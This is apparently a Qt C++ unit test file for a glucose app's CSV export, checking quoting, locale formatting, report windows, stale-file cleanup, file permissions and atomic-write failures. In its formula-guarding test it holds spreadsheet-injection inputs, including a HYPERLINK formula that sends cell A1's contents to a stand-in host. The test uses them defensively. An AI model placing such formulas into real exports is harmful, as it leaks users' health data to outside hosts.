/*
 * Tests the CSV export: CsvWriter turning glucose readings into text rows, exportCSV and
 * exportAllCSV writing those rows to fixed files under XDG_RUNTIME_DIR, reportReadings selecting a
 * time window, and ExportFiles::removeOld deleting stale exports. Readings are built from New York
 * wall-clock times and formatted through a FixedCalendar whose clock is pinned. Most written files
 * are parsed back by Python's strict csv reader, so quoting is checked by an independent parser
 * rather than by string matching. AtomicFile hooks inject write and fsync failures, and cleanup
 * clears them after every test function. Tests that read files back need python3 on PATH; without
 * it pythonRows returns an empty array and the row-count checks fail.
 */
#include "fixedcalendar.h"
#include "platform/atomicfile.h"
#include "platform/calendarservice.h"
#include "readings.h"
#include "reports/csvexport.h"
#include "reports/exportfiles.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <cerrno>
#include <sys/stat.h>

namespace {

// Every test time is a wall-clock time in this zone, so daylight-saving changes and the AM/PM text
// follow its rules.
const QTimeZone newYork("America/New_York");

QDateTime local(int y, int mo, int d, int h, int mi)
{
    return QDateTime(QDate(y, mo, d), QTime(h, mi), newYork);
}

struct Fields {
    std::optional<QString> meal;
    std::optional<double> carbs;
    std::optional<double> insulin;
    std::optional<QString> medication;
    std::optional<QString> notes;
};

// Starts from makeReading and then assigns every optional field, so a default Fields leaves all of
// them empty whatever makeReading set.
GlucoseReading reading(double mgdl, const QDateTime &date, const Fields &f = {})
{
    GlucoseReading r = makeReading(mgdl, date);
    r.mealContextRaw = f.meal;
    r.carbs = f.carbs;
    r.insulin = f.insulin;
    r.medication = f.medication;
    r.notes = f.notes;
    return r;
}

// Returns an empty array when the file cannot be opened, so a later comparison fails instead of
// the test crashing.
QByteArray readFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Python's csv module reads the file; returns its rows as a JSON array of arrays of strings.
QJsonArray pythonRows(const QString &path)
{
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    // Without python3 the result is empty and the callers' row-count comparisons fail; the test is
    // not skipped.
    if (python.isEmpty())
        return {};
    QProcess process;
    // newline='' leaves CR and CRLF inside quoted fields to the csv module, while strict=True and
    // errors='strict' make bad quoting or invalid UTF-8 raise, which gives a nonzero exit code.
    process.start(python,
        { QStringLiteral("-c"),
            QStringLiteral("import csv, json, sys\n"
                           "with open(sys.argv[1], newline='', encoding='utf-8', errors='strict') as f:\n"
                           "    rows = list(csv.reader(f, strict=True))\n"
                           "json.dump(rows, sys.stdout)\n"),
            path });
    // Waits up to 60 seconds, which leaves room for the 100000-character fields; a timeout or a
    // Python error logs stderr and yields an empty array.
    if (!process.waitForFinished(60000) || process.exitCode() != 0) {
        qWarning() << "python3 failed:" << process.readAllStandardError();
        return {};
    }
    return QJsonDocument::fromJson(process.readAllStandardOutput()).array();
}

// Non-string JSON values come out as empty strings.
QStringList strings(const QJsonArray &row)
{
    QStringList out;
    for (const auto &v : row)
        out.append(v.toString());
    return out;
}

// Hidden and system entries are listed too, because a scratch file may start with a dot; the tests
// expect no match after any export, successful or failed.
QStringList scratchLeftovers(const QString &dir)
{
    return QDir(dir).entryList(QDir::Files | QDir::Hidden | QDir::System).filter(QStringLiteral(".Tivanel-"));
}

} // namespace

class TestCsvExport : public QObject
{
    Q_OBJECT

private:
    // The first argument is the moment this calendar treats as now; reportSelectionWindow measures
    // its window back from it.
    FixedCalendar m_calendar { local(2024, 8, 10, 10, 0), newYork };

    // Formats 3:07 PM with the "jm" skeleton and takes the third character from the end, the one
    // just before the two-letter day period. Expected texts use it, so tests pass whichever
    // separator this ICU emits.
    QString timeSpace() const
    {
        // The character ICU puts before the day period in en_US.
        const QString text = m_calendar.format(local(2024, 8, 5, 15, 7), QStringLiteral("jm"));
        return text.mid(text.size() - 3, 1);
    }

private slots:
    // Clears injected hooks after each test, so a failure inside failedWriteKeepsOlderFile cannot
    // leave them active for later tests.
    void cleanup() { AtomicFile::setHooksForTesting({}); }

    // One fully filled row: the day has no leading zero, "afterMeal" shows as "After meal", carbs
    // and insulin keep one decimal, and the comma in the notes becomes a semicolon, so nothing
    // needs quoting.
    void exampleRow()
    {
        CsvWriter writer(GlucoseUnit::mgdL, m_calendar);
        QByteArray row;
        writer.appendRow(row,
            reading(142, local(2024, 8, 5, 15, 7),
                { QStringLiteral("afterMeal"), 30.0, 4.0, QStringLiteral("Metformin"),
                    QStringLiteral("after walk, felt fine") }));
        const QString space = timeSpace();
        // Only a narrow no-break space or a plain space is accepted; qInfo records which one this
        // ICU build uses.
        QVERIFY(space == QChar(0x202F) || space == QChar(0x20));
        qInfo("ICU puts U+%04X before PM", space.at(0).unicode());
        QCOMPARE(QString::fromUtf8(row),
            QStringLiteral("08/5/2024,3:07%1PM,142,After meal,30.0,4.0,Metformin,after walk; felt fine\n")
                .arg(space));
    }

    // Each row gives a unit, the readings in the order passed to text(), and the whole expected
    // output: header first, every line ended by a lone LF.
    void wholeFiles_data()
    {
        QTest::addColumn<GlucoseUnit>("unit");
        QTest::addColumn<QList<GlucoseReading>>("readings");
        QTest::addColumn<QString>("expected"); // "~" stands for the space before AM/PM
        QTest::newRow("empty") << GlucoseUnit::mgdL << QList<GlucoseReading> {}
                               << "Date,Time,Value (mg/dL),Context,Carbs,Insulin,Medication,Notes\n";
        // The unit changes the header and the value column; 180, 100 and 126 mg/dL come out as
        // 10.0, 5.5 and 7.0 with one decimal, and empty optional fields give five trailing empty
        // cells.
        QTest::newRow("mmol/L values")
            << GlucoseUnit::mmolL
            << QList<GlucoseReading> { reading(180, local(2024, 8, 5, 9, 5)),
                   reading(100, local(2024, 8, 5, 9, 4)), reading(126, local(2024, 8, 5, 9, 3)) }
            << "Date,Time,Value (mmol/L),Context,Carbs,Insulin,Medication,Notes\n"
               "08/5/2024,9:05~AM,10.0,,,,,\n08/5/2024,9:04~AM,5.5,,,,,\n08/5/2024,9:03~AM,7.0,,,,,\n";
        // 99.5 rounds to 100 and 102.4 to 102. Carbs 0.1 + 0.2 prints with all its digits, while
        // 45.0 and 2.0 keep one decimal. "After meal", capitalized and spaced, is not read as a
        // context and leaves the cell empty, but "fasting" becomes "Fasting". Midnight prints as
        // 12:00 AM.
        QTest::newRow("halves away from zero, numbers, unknown meal")
            << GlucoseUnit::mgdL
            << QList<GlucoseReading> { reading(99.5, local(2024, 12, 31, 0, 0),
                                           { QStringLiteral("After meal"), 45.0, 12.5 }),
                   reading(102.4, local(2024, 1, 1, 23, 59), { QStringLiteral("fasting"), 0.1 + 0.2, 2.0 }) }
            << "Date,Time,Value (mg/dL),Context,Carbs,Insulin,Medication,Notes\n"
               "12/31/2024,12:00~AM,100,,45.0,12.5,,\n01/1/"
               "2024,11:59~PM,102,Fasting,0.30000000000000004,2.0,,\n";
        // Infinite carbs and NaN insulin give empty cells, the same as an absent value.
        QTest::newRow("numbers that are not finite stay empty")
            << GlucoseUnit::mgdL
            << QList<GlucoseReading> { reading(
                   120, local(2024, 8, 5, 12, 0), { std::nullopt, qInf(), qQNaN() }) }
            << "Date,Time,Value "
               "(mg/dL),Context,Carbs,Insulin,Medication,Notes\n08/5/2024,12:00~PM,120,,,,,\n";
    }
    void wholeFiles()
    {
        QFETCH(GlucoseUnit, unit);
        QFETCH(QList<GlucoseReading>, readings);
        QFETCH(QString, expected);
        CsvWriter writer(unit, m_calendar);
        // Compares text() with the expected file after every "~" is swapped for the ICU separator.
        QCOMPARE(QString::fromUtf8(writer.text(readings)),
            QString(expected).replace(QLatin1Char('~'), timeSpace()));
    }

    // Free text that would break a naive row: Python's csv module must read back every field.
    void hostileTextReadsBack()
    {
        // The trailing comma and quotes force this 100000-character field to be quoted as well.
        const QString longText = QString(100000, QLatin1Char('x')) + QStringLiteral(",\"end\"");
        // Each pair is a medication and a notes text; together they cover commas, quotes, LF,
        // CRLF, a lone CR, non-ASCII and right-to-left text, a combining accent, a tab, a lone
        // space and a trailing comma.
        const QList<std::pair<QString, QString>> texts {
            { QStringLiteral("Metformin, 500 mg"), QStringLiteral("plain") },
            { QStringLiteral("He said \"twice\""), QStringLiteral("a \"quoted\" word, and a comma") },
            { QStringLiteral("line one\nline two"), QStringLiteral("windows\r\nbreak") },
            { QStringLiteral("lone\rreturn"), QStringLiteral("\"") },
            { QStringLiteral("\"\""), QStringLiteral(",,,") },
            { QStringLiteral("Ünïcødé 血糖 🍎 \u200F مرحبا e\u0301"), QStringLiteral("tab\there; semicolon") },
            { longText, longText },
            { QStringLiteral(" "), QStringLiteral("trailing comma,") },
        };
        QList<GlucoseReading> list;
        // Reading i has value 100 + i and is i minutes older than the first, so file row i + 1
        // must carry value 100 + i.
        for (qsizetype i = 0; i < texts.size(); ++i)
            list.append(reading(100 + i, local(2024, 8, 5, 12, 0).addSecs(-60 * i),
                { QStringLiteral("bedtime"), 10.0, std::nullopt, texts[i].first, texts[i].second }));
        bool written = false;
        const QString path = exportCSV(list, GlucoseUnit::mgdL, m_calendar, &written);
        QVERIFY(written);
        const QJsonArray rows = pythonRows(path);
        // The header plus exactly one row per reading, which holds only if every embedded line
        // break sits inside quotes.
        QCOMPARE(rows.size(), list.size() + 1);
        QCOMPARE(strings(rows[0].toArray()),
            QString::fromLatin1("Date,Time,Value (mg/dL),Context,Carbs,Insulin,Medication,Notes").split(','));
        for (qsizetype i = 0; i < texts.size(); ++i) {
            const QStringList row = strings(rows[i + 1].toArray());
            QCOMPARE(row.size(), 8);
            QCOMPARE(row[2], QString::number(100 + i));
            QCOMPARE(row[3], QStringLiteral("Bedtime"));
            QCOMPARE(row[4], QStringLiteral("10.0"));
            // Medication reads back unchanged; notes read back with each comma replaced by a
            // semicolon, so ",,," returns as ";;;".
            QCOMPARE(row[6], texts[i].first);
            QCOMPARE(row[7], QString(texts[i].second).replace(QLatin1Char(','), QLatin1Char(';')));
        }
        // Rows without special characters keep the plain form byte for byte.
        QVERIFY(readFile(path).contains(",\"Metformin, 500 mg\",plain\n"));
        // A tab and a semicolon alone do not cause quoting.
        QVERIFY(readFile(path).contains(",tab\there; semicolon\n"));
    }

    // Free text that a spreadsheet would run as a formula gets one apostrophe in front, as
    // Python's csv module reads it; unguardFormula gives back exactly the stored text, also for
    // text that begins with apostrophes of its own.
    void formulaCellsAreGuarded_data()
    {
        // The same text goes into medication and notes; cell is the notes cell exactly as Python
        // reads it.
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("cell");
        // The comma in the formula becomes a semicolon only in the notes cell, hence the semicolon
        // in the expected text.
        QTest::newRow("equals") << "=HYPERLINK(\"https://x.example/?\"&A1,\"Open\")"
                                << "'=HYPERLINK(\"https://x.example/?\"&A1;\"Open\")";
        QTest::newRow("plus") << "+1 unit"
                              << "'+1 unit";
        QTest::newRow("minus") << "-2+3"
                               << "'-2+3";
        QTest::newRow("at") << "@SUM(A1:A2)"
                            << "'@SUM(A1:A2)";
        // A leading tab or carriage return is guarded like the other formula signs.
        QTest::newRow("tab") << "\t=1"
                             << "'\t=1";
        QTest::newRow("carriage return") << "\r=1"
                                         << "'\r=1";
        // A leading apostrophe gets another in front only when a formula sign follows it;
        // "'quoted" and "''" stay unchanged, and unguardFormula still returns each one exactly.
        QTest::newRow("apostrophe before a formula") << "'=1"
                                                     << "''=1";
        QTest::newRow("apostrophe before text") << "'quoted"
                                                << "'quoted";
        QTest::newRow("only apostrophes") << "''"
                                          << "''";
        // Only the first character is checked: a sign later in the text, or after a leading space,
        // is left alone.
        QTest::newRow("formula sign later") << "a=b"
                                            << "a=b";
        QTest::newRow("space before") << " =1"
                                      << " =1";
        QTest::newRow("plain") << "Metformin"
                               << "Metformin";
    }
    void formulaCellsAreGuarded()
    {
        QFETCH(QString, text);
        QFETCH(QString, cell);
        const QList<GlucoseReading> list { reading(100, local(2024, 8, 5, 12, 0),
            { QStringLiteral("bedtime"), std::nullopt, std::nullopt, text, text }) };
        bool written = false;
        const QString path = exportCSV(list, GlucoseUnit::mgdL, m_calendar, &written);
        QVERIFY(written);
        const QJsonArray rows = pythonRows(path);
        QCOMPARE(rows.size(), 2);
        const QStringList row = strings(rows[1].toArray());
        // Medication keeps its commas, so the expected notes cell has its semicolons turned back
        // into commas first.
        QCOMPARE(row[6], QString(cell).replace(QLatin1Char(';'), QLatin1Char(',')));
        QCOMPARE(row[7], cell);
        // unguardFormula removes only the added apostrophe; for notes the result is the original
        // with commas as semicolons.
        QCOMPARE(CsvWriter::unguardFormula(row[6]), text);
        QCOMPARE(
            CsvWriter::unguardFormula(row[7]), QString(text).replace(QLatin1Char(','), QLatin1Char(';')));
    }

    // The cached date and time texts equal ICU's text for each reading, also over the repeated
    // hour of a daylight-saving change and across midnights.
    void cachedTextsMatchIcu()
    {
        QList<GlucoseReading> list;
        const QDateTime start(QDate(2024, 11, 2), QTime(20, 0), Qt::UTC);
        // 2000 steps of 7 minutes span about 233 hours from an evening in UTC, crossing the hour
        // New York repeats when daylight saving ends and about nine midnights; 7 does not divide
        // 60, so the minute values keep changing. prepend leaves the list newest first.
        for (int i = 0; i < 2000; ++i)
            list.prepend(reading(100, start.addSecs(qint64(i) * 7 * 60)));
        // Fresh formatters for the same skeletons give the reference text, so each row's date and
        // time fields must match them even where a reused text would go stale.
        const SkeletonFormatter date = m_calendar.formatter(QStringLiteral("yMMd"));
        const SkeletonFormatter time = m_calendar.formatter(QStringLiteral("jm"));
        CsvWriter writer(GlucoseUnit::mgdL, m_calendar);
        for (const auto &r : std::as_const(list)) {
            QByteArray row;
            writer.appendRow(row, r);
            QVERIFY(row.startsWith(
                (date.format(r.date) + QLatin1Char(',') + time.format(r.date) + QLatin1Char(',')).toUtf8()));
        }
    }

    void twentyFourHourLocale()
    {
        // The same pinned clock and zone, with a German locale for formatting.
        const FixedCalendar german(local(2024, 8, 10, 10, 0), newYork, QStringLiteral("de_DE"));
        CsvWriter writer(GlucoseUnit::mmolL, german);
        QByteArray row;
        writer.appendRow(row, reading(142, local(2024, 8, 5, 15, 7)));
        const QList<QByteArray> fields = row.split(',');
        // The 24-hour locale gives "15:07" with no day period.
        QCOMPARE(fields[1], QByteArray("15:07"));
        QCOMPARE(fields[2], QByteArray("7.9")); // a full stop whatever the locale
        // The date field uses the locale's own "yMMd" text.
        QCOMPARE(fields[0], german.format(local(2024, 8, 5, 15, 7), QStringLiteral("yMMd")).toUtf8());
    }

    void reportSelectionWindow()
    {
        const QList<GlucoseReading> list { reading(1, local(2024, 8, 11, 8, 0)),
            reading(2, local(2024, 8, 10, 9, 0)), reading(3, local(2024, 8, 3, 10, 0)),
            reading(4, local(2024, 8, 3, 9, 59)) };
        // Now is the calendar's pinned time, and the seven-day cutoff lies exactly seven days
        // earlier: the reading at the cutoff is kept, the one a minute before it is dropped, and
        // the reading later than now is still kept.
        const QList<GlucoseReading> selection = reportReadings(list, 7, m_calendar);
        QCOMPARE(selection.size(), 3);
        QCOMPARE(selection.first().valueMgdl, 1.0); // a future reading is kept, newest first
        QCOMPARE(selection.last().valueMgdl, 3.0); // exactly at the cutoff is kept
        // With a 30-day window all four readings are selected; reportSelection returns its count
        // as size_t.
        QCOMPARE(reportSelection(list, 30, m_calendar).size(), size_t(4));
    }

    // Exports last written more than a day ago are removed (the app asks at start and at quit);
    // newer ones, other files and links stay.
    void oldExportsAreRemoved()
    {
        bool written = false;
        const QString report = exportCSV(QList<GlucoseReading> { reading(100, local(2024, 8, 9, 8, 0)) },
            GlucoseUnit::mgdL, m_calendar, &written);
        QVERIFY(written);
        const QString all = exportAllCSV(QList<GlucoseReading> { reading(100, local(2024, 8, 9, 8, 0)) },
            GlucoseUnit::mgdL, m_calendar, &written);
        QVERIFY(written);
        const QString folder = QFileInfo(report).path();
        // A file in the export folder that is not an export, which removeOld must leave in place.
        const QString other = folder + QStringLiteral("/notes.txt");
        QFile otherFile(other);
        QVERIFY(otherFile.open(QIODevice::WriteOnly));
        otherFile.close();
        QTemporaryDir elsewhere;
        const QString target = elsewhere.filePath(QStringLiteral("keep.pdf"));
        QFile keep(target);
        QVERIFY(keep.open(QIODevice::WriteOnly));
        keep.close();
        // A link named like an export but pointing at a file outside the folder.
        const QString pdfLink = folder + QStringLiteral("/Tivanel-Report.pdf");
        QVERIFY(QFile::link(target, pdfLink));

        const QDateTime now = QDateTime::currentDateTimeUtc();
        // Backdates the CSV report, the foreign file and the link target by 25 hours, one hour
        // past the one-day limit; the all-data export keeps its current time.
        for (const QString &path : { report, other, target }) {
            QFile file(path);
            QVERIFY(file.open(QIODevice::ReadWrite));
            QVERIFY(file.setFileTime(now.addSecs(-25 * 3600), QFileDevice::FileModificationTime));
        }
        // Only the backdated report is removed: the all-data file is new, notes.txt is not an
        // export, and the link stays although its target is old.
        QCOMPARE(ExportFiles::removeOld(now), 1);
        QVERIFY(!QFileInfo::exists(report));
        QVERIFY(QFileInfo::exists(all)); // written a moment ago
        QVERIFY(QFileInfo::exists(other));
        QVERIFY(QFileInfo::exists(target));
        // Judged from 25 hours later, the all-data file is old as well and is removed; the link is
        // still left alone.
        QCOMPARE(ExportFiles::removeOld(now.addSecs(25 * 3600)), 1);
        QVERIFY(!QFileInfo::exists(all));
        QVERIFY(QFileInfo(pdfLink).isSymLink());
        QFile::remove(pdfLink);
        QFile::remove(other);
    }

    // Both exports have fixed names in one folder, so each call replaces its own file without
    // touching the other; line counts are one header plus one per reading.
    void filesReplaceAndKeepApart()
    {
        const QList<GlucoseReading> one { reading(100, local(2024, 8, 9, 8, 0)) };
        const QList<GlucoseReading> two { reading(200, local(2024, 8, 9, 9, 0)),
            reading(100, local(2024, 8, 9, 8, 0)) };
        bool written = false;
        const QString report = exportCSV(one, GlucoseUnit::mgdL, m_calendar, &written);
        QVERIFY(written);
        QCOMPARE(
            report, qEnvironmentVariable("XDG_RUNTIME_DIR") + QStringLiteral("/tivanel/Tivanel-Report.csv"));
        const QString all = exportAllCSV(two, GlucoseUnit::mgdL, m_calendar, &written);
        QVERIFY(written);
        QCOMPARE(QFileInfo(all).fileName(), QStringLiteral("Tivanel-AllData.csv"));
        QCOMPARE(readFile(report).count('\n'), 2);
        QCOMPARE(readFile(all).count('\n'), 3);
        // The written flag pointer may be omitted; the second report export replaces the first,
        // two readings giving three lines.
        QCOMPARE(exportCSV(two, GlucoseUnit::mgdL, m_calendar), report);
        QCOMPARE(readFile(report).count('\n'), 3);
        struct stat st {
        };
        QCOMPARE(::stat(QFile::encodeName(report).constData(), &st), 0);
        // The replaced file can be read and written only by its owner.
        QCOMPARE(st.st_mode & 0777, 0600u);
        // No scratch file is left after the replace.
        QVERIFY(scratchLeftovers(QFileInfo(report).path()).isEmpty());
    }

    void allDataIsSortedNewestFirst()
    {
        const QList<GlucoseReading> unsorted { reading(1, local(2024, 8, 1, 8, 0)),
            reading(3, local(2024, 8, 3, 8, 0)), reading(2, local(2024, 8, 2, 8, 0)) };
        // exportAllCSV orders rows newest first whatever the input order; column 2 holds the
        // value.
        const QString path = exportAllCSV(unsorted, GlucoseUnit::mgdL, m_calendar);
        const QJsonArray rows = pythonRows(path);
        QCOMPARE(rows.size(), 4);
        QCOMPARE(rows[1].toArray()[2].toString(), QStringLiteral("3"));
        QCOMPARE(rows[3].toArray()[2].toString(), QStringLiteral("1"));
    }

    // Where the private temporary directory cannot be had, the export still names its location
    // but writes nothing anywhere.
    void temporaryDirectoryRefused_data()
    {
        QTest::addColumn<bool>("symlink");
        QTest::newRow("a symbolic link") << true;
        QTest::newRow("a plain file") << false;
    }
    void temporaryDirectoryRefused()
    {
        QFETCH(bool, symlink);
        QTemporaryDir runtime;
        QTemporaryDir elsewhere;
        const QByteArray saved = qgetenv("XDG_RUNTIME_DIR");
        // Points the runtime directory at a fresh temporary folder, then puts a link to another
        // folder or a plain file where the export subfolder would be created.
        qputenv("XDG_RUNTIME_DIR", runtime.path().toUtf8());
        const QString tivanel = runtime.path() + QStringLiteral("/tivanel");
        if (symlink) {
            QVERIFY(QFile::link(elsewhere.path(), tivanel));
        } else {
            QFile file(tivanel);
            QVERIFY(file.open(QIODevice::WriteOnly));
        }
        // Starts true, so the check shows the export actually set it to false.
        bool written = true;
        const QString path = exportCSV(QList<GlucoseReading> { reading(100, local(2024, 8, 9, 8, 0)) },
            GlucoseUnit::mgdL, m_calendar, &written);
        // Restored before any check, so a failing QVERIFY cannot leave the variable pointing at a
        // folder about to be deleted.
        qputenv("XDG_RUNTIME_DIR", saved);
        QVERIFY(!written);
        QCOMPARE(path, tivanel + QStringLiteral("/Tivanel-Report.csv"));
        QVERIFY(!QFileInfo(path).isFile());
        // Nothing was written through the link into the other folder.
        QVERIFY(QDir(elsewhere.path())
                    .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden)
                    .isEmpty());
    }

    // A full disk or a failing device: the older export stays whole and no scratch file remains.
    void failedWriteKeepsOlderFile_data()
    {
        QTest::addColumn<bool>("failFsync");
        QTest::newRow("disk full mid-file") << false;
        QTest::newRow("fsync fails") << true;
    }
    void failedWriteKeepsOlderFile()
    {
        QFETCH(bool, failFsync);
        const QList<GlucoseReading> older { reading(100, local(2024, 8, 9, 8, 0)) };
        // A small first export provides the older file whose bytes must survive the failed write.
        const QString path = exportAllCSV(older, GlucoseUnit::mgdL, m_calendar);
        const QByteArray before = readFile(path);
        QVERIFY(!before.isEmpty());

        QList<GlucoseReading> many;
        // 20000 rows carrying medication and notes run to over a megabyte, well past the 300 KiB
        // write budget.
        for (int i = 0; i < 20000; ++i)
            many.append(reading(100 + i % 50, local(2024, 8, 9, 8, 0).addSecs(-60 * i),
                { std::nullopt, std::nullopt, std::nullopt, QStringLiteral("some medication"),
                    QStringLiteral("some notes") }));
        qsizetype budget = 300 * 1024; // then the device is full
        AtomicFile::Hooks hooks;
        if (failFsync) {
            // Every fsync fails with EIO, so all bytes are written but never confirmed on disk.
            hooks.fsync = [](int) {
                errno = EIO;
                return -1;
            };
        } else {
            // Passes writes through but shortens them to the remaining budget, then fails with
            // ENOSPC once it is used up, like a device filling mid-file.
            hooks.write = [&budget](int fd, const void *data, size_t size) -> ssize_t {
                if (budget <= 0) {
                    errno = ENOSPC;
                    return -1;
                }
                const ssize_t n = ::write(fd, data, std::min<size_t>(size, size_t(budget)));
                if (n > 0)
                    budget -= n;
                return n;
            };
        }
        AtomicFile::setHooksForTesting(hooks);
        bool written = true;
        // The export still returns its path when the write fails.
        QCOMPARE(exportAllCSV(many, GlucoseUnit::mgdL, m_calendar, &written), path);
        AtomicFile::setHooksForTesting({});
        QVERIFY(!written);
        QCOMPARE(readFile(path), before);
        QVERIFY(scratchLeftovers(QFileInfo(path).path()).isEmpty());

        // A failed first export leaves nothing at all at its path.
        QFile::remove(path);
        AtomicFile::setHooksForTesting(hooks);
        // With a zero budget the first write call fails at once; in the fsync case the budget is
        // unused and the fsync hook fails instead.
        budget = 0;
        exportAllCSV(many, GlucoseUnit::mgdL, m_calendar, &written);
        AtomicFile::setHooksForTesting({});
        QVERIFY(!written);
        QVERIFY(!QFile::exists(path));
        QVERIFY(scratchLeftovers(QFileInfo(path).path()).isEmpty());
    }
};

QTEST_GUILESS_MAIN(TestCsvExport)
#include "tst_csvexport.moc"
